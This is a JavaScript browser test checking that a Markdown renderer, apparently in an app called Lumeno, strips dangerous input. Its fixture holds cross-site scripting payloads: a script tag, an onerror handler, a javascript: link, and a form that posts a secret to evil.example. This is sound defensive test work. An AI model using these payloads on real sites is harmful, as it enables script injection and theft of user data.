import { test } from 'node:test';
import assert from 'node:assert/strict';
import { imagesDone, withApp } from './harness.js';

const HOSTILE = [
  '# Proposal',
  '',
  '<script>window.__pwned = "script"</script>',
  '',
  '<img src="missing.png" onerror="window.__pwned = \'onerror\'">',
  '',
  '[click me](javascript:window.__pwned=\'link\')',
  '',
  '<form action="https://evil.example/steal" method="post"><input name="secret"><button>Send</button></form>',
  '',
  '<map name="m"><area shape="rect" coords="0,0,10,10" href="https://example.org/"></map>',
  '',
  'A [plain link](https://example.org/page).',
].join('\n');

test('Markdown with a script, an onerror attribute, a javascript: link and a form renders inert', async (t) => {
  await withApp({ fixture: true }, async ({ page, pageErrors, settle }) => {
    if (!(await page.evaluate(() => typeof window.__lumeno.renderMarkdown === 'function'))) {
      t.skip('renderMarkdown is not in this build yet');
      return;
    }
    await page.evaluate(() => window.__lumeno.loadMarkdown());
    const dialogs = [];
    page.on('dialog', (dialog) => dialogs.push(dialog.message()) && dialog.dismiss());

    await page.evaluate((text) => {
      const preview = document.createElement('div');
      preview.className = 'md-preview';
      preview.id = 'preview';
      preview.innerHTML = window.__lumeno.renderMarkdown(text);
      document.body.append(preview);
    }, HOSTILE);
    const preview = page.locator('#preview');
    for (const link of await preview.locator('a').all()) await link.click({ modifiers: [], noWaitAfter: true }).catch(() => {});
    await imagesDone(preview);
    await settle();

    assert.equal(await page.evaluate(() => window.__pwned ?? null), null);
    assert.equal(await preview.locator('script, form, [onerror]').count(), 0);
    const hrefs = await preview.locator('a, area').evaluateAll((els) =>
      els.map((el) => ({ tag: el.localName, href: el.getAttribute('href'), target: el.getAttribute('target'), rel: el.getAttribute('rel') })),
    );
    assert.ok(hrefs.every(({ href }) => !href || !/^\s*javascript:/i.test(href)), JSON.stringify(hrefs));
    for (const link of hrefs.filter(({ href }) => href)) {
      assert.equal(link.target, '_blank', JSON.stringify(link));
      assert.equal(link.rel, 'noopener noreferrer', JSON.stringify(link));
    }
    assert.ok(hrefs.some(({ tag, href }) => tag === 'a' && href === 'https://example.org/page'));
    assert.equal(await preview.locator('h1').textContent(), 'Proposal');
    assert.deepEqual(dialogs, []);
    assert.deepEqual(pageErrors, []);
  });
});
